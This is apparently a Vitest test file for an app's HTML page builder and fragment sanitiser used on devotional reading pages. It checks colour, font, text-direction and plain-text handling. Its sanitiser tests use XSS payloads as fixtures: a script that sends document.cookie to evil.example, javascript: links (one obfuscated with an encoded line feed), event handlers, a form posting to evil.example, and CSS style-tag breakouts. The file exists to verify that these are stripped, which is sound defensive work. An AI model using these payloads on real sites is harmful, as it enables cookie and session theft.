// @vitest-environment jsdom
import { describe, expect, it } from "vitest";
import { ProviderContainer } from "../../kit/state/container.ts";
import { lightKXTheme } from "../theme/standard-themes.ts";
import {
  buildHtmlPage,
  colorToCssRgb,
  contentFontRule,
  cssString,
  fontDataUri,
  htmlToPlainText,
  textDirectionOfTag,
} from "./html-page.ts";
import { isSafeAddress, sanitizeFragment } from "./sanitize-fragment.ts";
import { devotionalPage } from "./web-content-frame.tsx";
import {
  formatHTMLProvider,
  guideTextDirection,
  planSubscriptionLanguageTagProvider,
} from "./web-content-providers.ts";

describe("HTML page", () => {
  it("writes the page's texts in order around the fragment, with the defaults", () => {
    // The whole page is compared as one string, so a changed space, a reordered rule or a
    // different default fails here. Without options the page has font size 20, a white background,
    // black text and no dir attribute.
    expect(buildHtmlPage("<p>Hi</p>")).toBe(
      "<html><head><style type='text/css'>  body { padding: 16px; margin-bottom: 16px; font-size: 20; }" +
        "@media (orientation: portrait) { iframe { height: auto; width: 100%; max-width: 100%; aspect-ratio: 16 / 9; } }" +
        "@media (orientation: landscape) { iframe { height: auto; width: 100%; max-width: 300px; aspect-ratio: 16 / 9; } }" +
        " body {background-color: #FFFFFF;color: #000000;} " +
        "  .mobile-youtube { position: relative; }  .mobile-youtube span.playbutton { " +
        "    position: absolute; top: 0px; left: 0px; width: 100%; height: 100%; display: block;" +
        "    background: url(file:///android_asset/playbutton.png) center center no-repeat;  }" +
        '</style><meta name="viewport" content="width=device-width, initial-scale=1.0" /></head><body><p>Hi</p></body></html>',
    );
  });

  // Left to right is written as no attribute at all, so a page given "ltr" starts exactly like one
  // given no direction.
  it("marks only a right-to-left page with its direction", () => {
    expect(buildHtmlPage("x", { direction: "rtl", fontSize: 18 }).startsWith('<html dir="rtl"><head>')).toBe(
      true,
    );
    expect(buildHtmlPage("x", { direction: "ltr" }).startsWith("<html><head>")).toBe(true);
    // The template writes the size as a bare number without a unit, which is why devotionalPage
    // states it again in pixels.
    expect(buildHtmlPage("x", { fontSize: 18 })).toContain("font-size: 18; }");
  });

  it("writes colours as rounded rgb channels", () => {
    // Channels come in as fractions of 1 and go out as whole numbers: 0.5 * 255 is 127.5, which
    // rounds up to 128.
    expect(colorToCssRgb({ red: 1, green: 0.5, blue: 0 })).toBe("rgb(255,128,0)");
    // The alpha of 0.2 leaves no trace in the result, so a translucent colour is written as an
    // opaque one.
    expect(colorToCssRgb({ red: 1, green: 1, blue: 1, alpha: 0.2 })).toBe("rgb(255,255,255)");
  });

  it("embeds exactly the bytes a view covers as a Base64 data address", () => {
    // The view covers only 1, 2, 3, 250 and 255 of a seven-byte buffer. Encoding the underlying
    // buffer instead of the view would also take in the leading 0 and the trailing 9, and the
    // Base64 text would differ.
    const buffer = new Uint8Array([0, 1, 2, 3, 250, 255, 9]);
    expect(fontDataUri(buffer.subarray(1, 6))).toBe("data:application/octet-stream;base64,AQID+v8=");
  });
});

describe("HTML to plain text", () => {
  // Each row gives a name, the HTML and the expected text. Paragraph ends, list items and line
  // breaks all turn into one blank line between the parts, and the last part gets no trailing
  // break. Spaces standing before a line break are dropped with it.
  it.each([
    ["paragraphs", "<p>One</p><p>Two</p>", "One\n\nTwo"],
    ["a list", "<ul><li>A</li><li>B</li></ul>", "• A\n\n• B"],
    ["a non-breaking space", "a&nbsp;b", "a b"],
    ["line breaks with spaces before them", "a  <br/>b<br >c", "a\n\nb\n\nc"],
    ["upper-case tags, which the expressions do not match", "<P>x</P>", "x"],
  ])("%s", (_name, html, text) => {
    expect(htmlToPlainText(html)).toBe(text);
  });

  it("gives none for none, also through its provider", () => {
    const container = new ProviderContainer();
    // Missing HTML stays undefined rather than becoming an empty string, so a caller can still
    // tell "no text" from "empty text".
    expect(container.read(formatHTMLProvider(undefined))).toBeUndefined();
    expect(container.read(formatHTMLProvider("<p>a</p><p>b</p>"))).toBe("a\n\nb");
    container.dispose();
  });
});

describe("text direction", () => {
  // A script subtag outranks the language: "sd" alone is right to left, but "sd-Latn" is not, and
  // "pa-Arab-PK" is right to left because of its script. "he_IL" shows that the function itself
  // copes with an underscore, and a missing tag counts as left to right.
  it.each([
    ["ar", "rtl"],
    ["sd-Latn", "ltr"],
    ["sd", "rtl"],
    ["en", "ltr"],
    ["pa-Arab-PK", "rtl"],
    ["he_IL", "rtl"],
    [undefined, "ltr"],
  ])("%s is %s", (tag, direction) => {
    expect(textDirectionOfTag(tag)).toBe(direction);
  });

  it("follows the subscription's language through the provider", async () => {
    // The override is needed because the language tag provider throws RootOverrideMissingError by
    // default. Subscription 1 gets "ar", while any other id gets undefined and so exercises the
    // path without a language.
    const container = new ProviderContainer({
      overrides: [
        planSubscriptionLanguageTagProvider.overrideWith(async (_ref, id) => (id === 1 ? "ar" : undefined)),
      ],
    });
    expect(await container.read(guideTextDirection(1).future)).toBe("rtl");
    expect(await container.read(guideTextDirection(2).future)).toBe("ltr");
    container.dispose();
  });
});

describe("devotional page", () => {
  // Each entry covers one kind of markup, and they are joined into a single fragment so that
  // removing one piece must not damage its neighbours. In the second link, the character reference
  // decodes to a line feed inside the scheme; URL parsers drop line feeds, so the address would
  // still read as a javascript one.
  const attack = [
    '<p onclick="steal()">Hello <b>friend</b></p>',
    "<script>fetch('https://evil.example/?c='+document.cookie)</script>",
    '<a href="javascript:alert(1)">x</a><a href="jav&#x0A;ascript:alert(1)">y</a>',
    '<a href="https://plans.example/day/2">next</a><a href="mailto:help@example.com">mail</a>',
    '<img src="x" onerror="alert(1)"><img src="https://cdn.example/a.png" alt="a">',
    '<iframe src="https://www.youtube.com/embed/abc"></iframe><iframe src="javascript:alert(1)"></iframe>',
    '<form action="https://evil.example"><input name="p"></form><style>body{}</style>',
    '<span style="background:url(javascript:alert(1))">s</span><!-- c -->',
  ].join("");

  it("the devotional page used to run scripts and open every address: it keeps no script, handler or unsafe address", () => {
    const clean = sanitizeFragment(attack);
    // The match ignores case and runs over the whole output, so these words may not survive
    // anywhere, not even inside an attribute or a comment.
    expect(clean).not.toMatch(/<script|onclick|onerror|javascript|<form|<input|<style|url\(/i);
    // Only the handler goes; the paragraph, its text and its nested element stay as they were.
    expect(clean).toContain("<p>Hello <b>friend</b></p>");
    expect(clean).toContain(
      '<a href="https://plans.example/day/2" target="_blank" rel="noopener noreferrer">next</a>',
    );
    expect(clean).toContain(
      '<a href="mailto:help@example.com" target="_blank" rel="noopener noreferrer">mail</a>',
    );
    // A link with a refused address loses its href but keeps its text, and it still gets the
    // target and rel that every kept link carries.
    expect(clean).toContain('<a target="_blank" rel="noopener noreferrer">x</a>');
    expect(clean).toContain('<img src="https://cdn.example/a.png" alt="a">');
    expect(clean).toContain('<iframe src="https://www.youtube.com/embed/abc"></iframe>');
  });

  it("accepts only https addresses, and mailto for links", () => {
    expect(isSafeAddress("https://a.example", false)).toBe(true);
    // The second argument says whether mailto is accepted; it is false for addresses that are not
    // links, such as an image source. It widens nothing else: http is still refused when it is
    // true.
    expect(isSafeAddress("mailto:a@b.example", false)).toBe(false);
    expect(isSafeAddress("mailto:a@b.example", true)).toBe(true);
    expect(isSafeAddress("http://a.example", true)).toBe(false);
    // A leading space and mixed case must not hide the scheme from the check.
    expect(isSafeAddress(" JaVaScRiPt:alert(1)", true)).toBe(false);
  });

  it("puts the sanitised fragment in the theme's text colour over no background, without zoom", () => {
    const page = devotionalPage("<p>Day 1</p><script>x()</script>", {
      fontSize: 18,
      theme: lightKXTheme,
      direction: "rtl",
    });
    // The theme holds channels from 0 to 255. They are divided by 255 for colorToCssRgb, which
    // multiplies them back and rounds, so 18 comes out as 18 again.
    expect(page).toContain("background-color: transparent;color: rgb(18,18,18);");
    // The style element stands inside the body, ahead of the fragment. It is joined on after
    // sanitising, since the sanitiser drops style elements and would take these rules with it.
    // With no font given, the font rule is empty and leaves just the space before the closing tag.
    expect(page).toContain(
      "<body><style>body { font-size: 18px; } html, body { touch-action: pan-x pan-y; } </style><p>Day 1</p></body>",
    );
    expect(page.startsWith('<html dir="rtl">')).toBe(true);
  });
});

describe("the reader's font of a content page", () => {
  // Special characters become a backslash, their hexadecimal code and a space. The space ends the
  // code: in the last row the line break is followed by "c", itself a hexadecimal digit, so
  // without the space the two would be read as one longer escape. Braces and semicolons stay as
  // they are because they mean nothing inside a CSS string.
  it.each([
    ["a plain family", "Literata", '* { font-family: "Literata"; }'],
    [
      "quotes and a rule's end stay inside the string",
      'x"; } body { display: none; } "',
      '* { font-family: "x\\22 ; } body { display: none; } \\22 "; }',
    ],
    [
      "a style element's end is escaped",
      "</style><script>",
      '* { font-family: "\\3c /style\\3e \\3c script\\3e "; }',
    ],
    ["backslashes and line breaks are escaped", "a\\b\nc", '* { font-family: "a\\5c b\\a c"; }'],
  ])("%s", (_name, family, rule) => {
    expect(contentFontRule({ family })).toBe(rule);
  });

  it("an embedded font file wins over the family; neither gives no rule", () => {
    // Bytes 1, 2, 3 encode to "AQID". The family "Literata" must not appear in the rule at all, as
    // the embedded file is always named customFont.
    const rule = contentFontRule({ family: "Literata", bytes: new Uint8Array([1, 2, 3]) });
    expect(rule).toBe(
      "@font-face { font-family: customFont; src: url(data:application/octet-stream;base64,AQID); } * { font-family: customFont; }",
    );
    // No font gives an empty rule, which leaves the page's own fonts alone, whereas an empty
    // string passed to cssString still yields a pair of quotes.
    expect(contentFontRule({})).toBe("");
    expect(cssString("")).toBe('""');
  });

  it("a devotional page carries the reader's family as a CSS string", () => {
    const page = devotionalPage("<p>Day 1</p>", {
      fontSize: 18,
      theme: lightKXTheme,
      fontFamily: "Evil</style>",
    });
    // An HTML parser ends a style element at the first closing tag, even within a CSS string, so
    // quoting alone would not hold this family name. The angle brackets have to be escaped as
    // well.
    expect(page).toContain('* { font-family: "Evil\\3c /style\\3e "; }');
    expect(page).not.toContain("Evil</style>");
  });
});
